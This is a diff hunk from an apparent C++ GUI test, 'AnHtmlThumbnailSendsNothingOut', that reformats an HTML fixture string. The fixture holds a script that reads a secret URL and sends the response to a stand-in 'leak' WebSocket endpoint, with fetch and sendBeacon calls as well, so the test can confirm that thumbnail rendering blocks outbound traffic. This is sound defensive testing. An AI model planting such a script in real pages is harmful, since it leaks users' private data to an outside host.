@@ -191,8 +191,8 @@ TEST_F(MainViewGui, AnHtmlThumbnailSendsNothingOut) {
           "height:800px'><img src='HTTP/remote.png'><iframe src='HTTP/frame.html'></iframe>"
           "<script>"
           "var x = new XMLHttpRequest(); x.open('GET', 'SECRETURL');"
-          "x.onload = function() { new WebSocket('WS/leak?' + encodeURIComponent(x.responseText)); "
-          "};"
+          "x.onload = function() {"
+          "  new WebSocket('WS/leak?' + encodeURIComponent(x.responseText)); };"
           "x.send(); new WebSocket('WS/plain'); fetch('HTTP/fetch');"
           "navigator.sendBeacon('HTTP/beacon', 'b');"
           // Peer connections pass by the engine's request interceptor.
